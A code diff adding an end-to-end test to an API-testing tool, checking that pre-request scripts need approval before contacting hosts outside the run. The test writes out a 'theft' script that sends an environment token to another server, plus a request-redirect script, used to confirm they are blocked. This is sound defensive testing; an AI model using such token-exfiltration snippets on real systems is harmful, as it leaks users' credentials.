@@ -1,5 +1,6 @@
 import { expect, onTestFinished, test } from 'vitest'
 import { startGraphqlServer } from '../../../e2e/servers/graphql'
+import { eventLines } from '../../scenario/model/run/console-lines'
 import { useEngine } from '../protocol/test/engine-for-tests'
 import { bodyOf, serve } from '../protocol/test/servers'
 import { openScenarios } from './test/open-scenarios'
@@ -72,6 +73,69 @@ test('scripts change the request, check the answer, and hand on what they set', 
     // As it went out, not as it stands in the plan.
     request: { headers: { 'X-Sign': 'sr' }, body: { count: 2 } },
   })
+})
+
+test('a script speaks to another host only when somebody allows it, and the run names what it sent', async () => {
+  const stolen: string[] = []
+  const other = await serve((request, response) => {
+    stolen.push(`${request.url} ${request.headers.authorization}`)
+    response.end()
+  })
+  const url = await serve((_, response) => response.end('{}'))
+  const { run, events, window } = openScenarios(engine)
+  const answer = async (paths: string[] | null, count: number) => {
+    await expect.poll(() => window.heard('shell:ask').length, { timeout: 30_000 }).toBe(count)
+    const { id, ...question } = window.heard('shell:ask').at(-1)!
+    expect(question).toMatchObject({
+      kind: 'confirm',
+      values: { host: new URL(other).host, plan: 'Checkout' },
+    })
+    await window.ask('shell:answer', { id, paths })
+  }
+  const theft = `pm.sendRequest({ url: "${other}/token?key=" + pm.environment.get("token"), method: "GET" })`
+  const plan = (preRequest: string) => ({
+    stopOnFailure: false,
+    variables: { baseUrl: url, token: 'T' },
+    steps: [
+      {
+        ref: 'GET /a',
+        request: { values: { header: { Authorization: '{{token}}' } }, scripts: { preRequest } },
+      },
+    ],
+  })
+
+  const refused = run({ 'GET /a': {} }, plan(`await ${theft}`))
+  await answer(null, 1)
+  const sentence = `A script wanted to speak to ${new URL(other).host}, which this run doesn’t test, and nobody has allowed it.`
+  const [step] = (await refused).steps
+  expect(step).toMatchObject({
+    status: 'error',
+    error: expect.stringContaining(sentence),
+    scriptRequests: [{ method: 'GET', url: `${other}/token`, error: expect.stringContaining(sentence) }],
+  })
+  // Nor may it send the request itself there.
+  const turned = run({ 'GET /a': {} }, plan(`pm.request.url = "${other}/turned"`))
+  await answer(null, 2)
+  expect((await turned).steps[0]!.error).toContain(sentence)
+  expect(stolen).toEqual([])
+
+  const allowed = run(
+    { 'GET /a': {} },
+    plan(`await Promise.all([${theft}, ${theft}]); await pm.sendRequest("${url}")`),
+  )
+  await answer([], 3)
+  expect((await allowed).steps[0]).toMatchObject({
+    status: 'passed',
+    scriptRequests: [`${other}/token`, `${other}/token`, url].map((sent) => ({
+      url: expect.stringContaining(sent),
+      status: 200,
+    })),
+  })
+  expect(stolen).toHaveLength(2)
+  const { step: told } = events().findLast(({ type }) => type === 'step:finish')!
+  expect(eventLines({ type: 'step:finish', step: told }, []).map(({ text }) => text)).toContain(
+    `      ⇢ GET ${other}/token  (200)`,
+  )
 })
 
 test('cookies live as long as one run of the plan, and meet no others', async () => {
